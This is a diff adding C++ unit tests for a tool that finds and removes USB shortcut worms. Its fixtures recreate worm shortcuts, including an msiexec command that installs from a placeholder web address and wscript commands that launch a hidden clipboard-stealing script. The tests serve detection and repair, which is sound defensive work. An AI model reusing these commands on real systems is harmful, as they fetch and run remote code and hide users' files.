@@ -878,5 +878,205 @@ TEST(ShortcutTruth, PaddingIsTextPushedPastWhatTheShellShows) {
     for (const Case& c : cases) EXPECT_EQ(PaddedArguments(c.arguments), c.padded) << c.arguments.size();
 }
 
+// The families of the public write-ups, each laid out on e: as it leaves
+// a stick: each is found by "Only Search" without a change, undone by the
+// repair, and every removal, move and attribute change comes back through
+// the restore page.
+TEST(WormFamilies, EachIsFoundRepairedAndRestorable) {
+    const std::string nbsp = "\xC2\xA0";
+    const std::string wscript = "C:\\Windows\\System32\\wscript.exe";
+    const auto lnk = [](LinkParts parts) {
+        parts.unicode = true;
+        return BuildShellLink(parts);
+    };
+    struct Case {
+        const char* what;
+        std::function<void(FakeSystem&)> lay;
+        std::vector<std::string> found;  // lines "Only Search" must write, among others
+        std::vector<std::string> gone;   // gone after the repair
+        std::vector<std::string> shown;  // there and visible after it
+        std::vector<std::string> stays;  // there, as they were
+    };
+    const Case cases[] = {
+        {"the interpreter calling msiexec with a short web address, its commands in a file of the stick",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\Docs\\cv.docx", "cv");
+             s.AddFolder("e:\\Docs", kHiddenSystem);
+             s.AddFile("e:\\qjM.chK", "start /b msiexec /q -IHTTP://sh.rt/a7", kHiddenSystem);
+             s.AddFile("e:\\Docs.lnk", lnk({.localPath = kCmd, .arguments = "/RCmD<qjM.chK"}));
+             s.AddFile("e:\\USB Drive.lnk", lnk({.expandable = "%ComSpec%",
+                                                 .arguments = "/c start /b msiexec /q /i http://sh.rt/a7"}));
+         },
+         {"Payload Found : e:\\qjM.chK"},
+         {"e:\\Docs.lnk", "e:\\USB Drive.lnk", "e:\\qjM.chK"},
+         {"e:\\Docs", "e:\\Docs\\cv.docx"},
+         {}},
+        {"the no-break-space folder and a library side-loaded from a fake Recycle Bin",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\" + nbsp + "\\thesis.docx", "thesis");
+             s.AddFolder("e:\\" + nbsp, kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\AvastSvc.exe", "signed, harmless", kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\wsc.dll", "the payload", kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\AvastAuth.dat", "its data", kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\readme.txt", "a note");
+             s.AddFile("e:\\RECYCLER.BIN\\desktop.ini",
+                       "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kHiddenSystem);
+             s.AddFolder("e:\\RECYCLER.BIN", kHiddenSystem);
+             s.AddFile("e:\\Removable Disk.lnk", lnk({.relativePath = ".\\RECYCLER.BIN\\files\\AvastSvc.exe"}));
+         },
+         {"Recycle Bin Look-alike : e:\\RECYCLER.BIN", "Payload Found : e:\\RECYCLER.BIN\\files\\wsc.dll"},
+         {"e:\\Removable Disk.lnk", "e:\\RECYCLER.BIN\\files\\AvastSvc.exe", "e:\\RECYCLER.BIN\\files\\wsc.dll",
+          "e:\\RECYCLER.BIN\\files\\AvastAuth.dat", "e:\\" + nbsp},
+         {"e:\\thesis.docx"},
+         {"e:\\RECYCLER.BIN\\files\\readme.txt"}},
+        {"the clipboard stealer: every document hidden, a same-name shortcut beside it, in sub-folders too",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\Report.docx", "report", kHiddenSystem);
+             s.AddFile("e:\\Work\\2026\\Plan.xlsx", "plan", kHiddenSystem);
+             s.AddFile("e:\\.sys\\clip.js", "stealer", kHiddenSystem);
+             s.AddFolder("e:\\.sys", kHiddenSystem);
+             s.AddFile("e:\\Report.docx.lnk",
+                       lnk({.localPath = wscript, .arguments = "//B //E:JScript \\.sys\\clip.js Report.docx"}));
+             s.AddFile("e:\\Work\\2026\\Plan.xlsx.lnk",
+                       lnk({.localPath = wscript, .arguments = "//B //E:JScript e:\\.sys\\clip.js Plan.xlsx"}));
+         },
+         {"Payload Found : e:\\.sys\\clip.js"},
+         {"e:\\Report.docx.lnk", "e:\\Work\\2026\\Plan.xlsx.lnk", "e:\\.sys\\clip.js"},
+         {"e:\\Report.docx", "e:\\Work\\2026\\Plan.xlsx"},
+         {"e:\\.sys"}},
+        {"the script worm that drops its shortcuts in sub-folders and hands any file to the host",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\Music\\Live\\Set\\track.mp3", "mp3");
+             s.AddFolder("e:\\Music\\Live\\Set", kHiddenSystem);
+             s.AddFile("e:\\Music\\Live\\trash.dll", "script", kHiddenSystem);
+             s.AddFile("e:\\Music\\Live\\Set.lnk",
+                       lnk({.localPath = kCmd, .arguments = "/c start wscript /e:VBScript trash.dll & start explorer Set"}));
+         },
+         {"Payload Found : e:\\Music\\Live\\trash.dll"},
+         {"e:\\Music\\Live\\Set.lnk", "e:\\Music\\Live\\trash.dll"},
+         {"e:\\Music\\Live\\Set", "e:\\Music\\Live\\Set\\track.mp3"},
+         {}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        FakeSystem system;
+        ProgramState state;
+        state.programPath = system.ProgramPath();
+        state.backupRoot = BackupRootFor(state.programPath);
+        CreateBackupTree(system, state.backupRoot);
+        system.AddDrive('e', kDriveRemovable);
+        c.lay(system);
+        const auto before = Snapshot(system, "e:\\");
+        Lines found;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &found);
+        EXPECT_EQ(Snapshot(system, "e:\\"), before);
+        for (const std::string& line : c.found)
+            EXPECT_NE(std::find(found.lines.begin(), found.lines.end(), line), found.lines.end()) << line;
+
+        Lines repaired;
+        ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true}, &repaired);
+        for (const std::string& path : c.gone) EXPECT_FALSE(system.Exists(path)) << path;
+        for (const std::string& path : c.shown) {
+            EXPECT_TRUE(system.Exists(path)) << path;
+            EXPECT_EQ(system.AttributesOf(path) & kHiddenSystem, 0u) << path;
+        }
+        for (const std::string& path : c.stays) EXPECT_TRUE(system.Exists(path)) << path;
+        Lines again;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &again);
+        EXPECT_TRUE(again.lines.empty()) << again.lines.front();
+
+        std::vector<JournalEntry> entries = Journal(system, state.backupRoot);
+        std::reverse(entries.begin(), entries.end()); // newest first, as the page lists them
+        system.answers.push_back(true);
+        Lines restored;
+        RestoreFiles(system, state, entries, &restored);
+        const std::vector<std::string> paths = system.Tree("e:\\");
+        for (const std::string& path : c.gone)
+            if (!IsBlankName(path.substr(3)))
+                EXPECT_NE(std::find(paths.begin(), paths.end(), path), paths.end()) << "not restored: " << path;
+    }
+}
+
+TEST(RecycleBin, ARealEmptyBinStaysAndLookAlikesAreSaid) {
+    FakeSystem system;
+    ProgramState state;
+    system.AddDrive('e', kDriveRemovable);
+    // The real bin: a folder per user, its desktop.ini, a deleted program
+    // kept under the bin's own name.
+    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\desktop.ini",
+                   "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kHiddenSystem);
+    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$RA1B2C3.exe", "deleted by the user");
+    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$IA1B2C3.exe", "its record");
+    system.AddFolder("e:\\$RECYCLE.BIN", kHiddenSystem);
+    system.AddFile("e:\\RECYCLER\\svchost.exe", "program", kHiddenSystem);
+    system.AddFile("e:\\Trash\\desktop.ini", std::string("\xFF\xFE", 2) + std::string("[\0.\0", 4) +
+                   std::string("{\0006\0004\0005\0F\0F\0000\0004\0000\0-\0005\0000\0008\0001\0-\0001\0000\0001\0B\0-\0"
+                               "9\0F\0000\0008\0-\0000\0000\0A\0A\0000\0000\0002\0F\0009\0005\0004\0E\0}\0",
+                               78));
+    system.AddFile("e:\\Junk\\desktop.ini", std::string(200000, '\x9A'));
+    system.AddFolder("e:\\RECYCLER.BIN"); // empty: no look-alike
+    const auto before = Snapshot(system, "e:\\");
+    Lines events;
+    ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = false, .unhideItems = true}, &events);
+    EXPECT_EQ(events.lines, (std::vector<std::string>{"Recycle Bin Look-alike : e:\\RECYCLER",
+                                                      "Recycle Bin Look-alike : e:\\Trash"}));
+    EXPECT_EQ(Snapshot(system, "e:\\"), before);
+}
+
+// What an enemy lays to stop or steer the walk: a tree far deeper than
+// the bound, a folder that lists itself through a link, more entries than
+// the bound, shortcuts of whitespace, of 64 KB arguments and of an
+// environment block cut short.
+TEST(ScanBounds, TheWalkStopsAtItsBoundsAndSaysWhere) {
+    {
+        FakeSystem system;
+        ProgramState state;
+        system.AddDrive('e', kDriveRemovable);
+        Path deep = "e:";
+        for (int i = 0; i < 300; ++i) deep += "\\d";
+        system.AddFile(deep + "\\x.vbs", "payload", kHiddenSystem);
+        system.AddFile("e:\\d\\d\\Docs.lnk", BuildShellLink({.localPath = kCmd, .arguments = "/c start x.vbs"}));
+        system.ResetCalls();
+        Lines events;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
+        Path stopped = "e:";
+        for (int i = 0; i <= kMostScanDepth; ++i) stopped += "\\d";
+        EXPECT_EQ(events.lines, (std::vector<std::string>{"Scan Stopped At : " + stopped}));
+        EXPECT_EQ(system.Calls(Op::ListEverything), kMostScanDepth + 1);
+    }
+    {
+        FakeSystem system;
+        ProgramState state;
+        system.AddDrive('e', kDriveRemovable);
+        system.AddFolder("e:\\Loop");
+        system.AddLink("e:\\Loop\\again", "e:\\Loop", /*shown=*/false); // as Wine shows it
+        system.AddFile("e:\\x.vbs", "payload", kHiddenSystem);
+        system.AddFile("e:\\Blank.lnk", BuildShellLink({.localPath = " \t ", .relativePath = "   "}));
+        system.AddFile("e:\\Long.lnk", BuildShellLink({.localPath = kCmd,
+                                                       .arguments = "/c " + std::string(65000, '^') + "start x.vbs"}));
+        std::string cut = BuildShellLink({.localPath = kCmd, .expandable = "%ComSpec%", .arguments = "/c x.vbs"});
+        cut.resize(cut.size() - 300); // the environment block runs off the end
+        system.AddFile("e:\\Cut.lnk", cut);
+        Lines events;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
+        ASSERT_FALSE(events.lines.empty());
+        EXPECT_TRUE(events.lines.back().starts_with("Scan Stopped At : e:\\Loop\\again\\again\\"));
+        for (const std::string& line : events.lines) EXPECT_EQ(line.find("Blank.lnk"), std::string::npos);
+    }
+    {
+        FakeSystem system;
+        ProgramState state;
+        system.AddDrive('e', kDriveRemovable);
+        for (int folder = 0; folder < 11; ++folder)
+            for (int file = 0; file < 10000; ++file)
+                system.AddFile("e:\\f" + std::to_string(folder) + "\\" + std::to_string(file) + ".txt");
+        system.ResetCalls();
+        Lines events;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
+        EXPECT_EQ(events.lines, (std::vector<std::string>{"Scan Stopped At : e:\\f9"}));
+        EXPECT_EQ(system.Calls(Op::ListEverything), 11);
+    }
+}
+
 } // namespace
 } // namespace rs
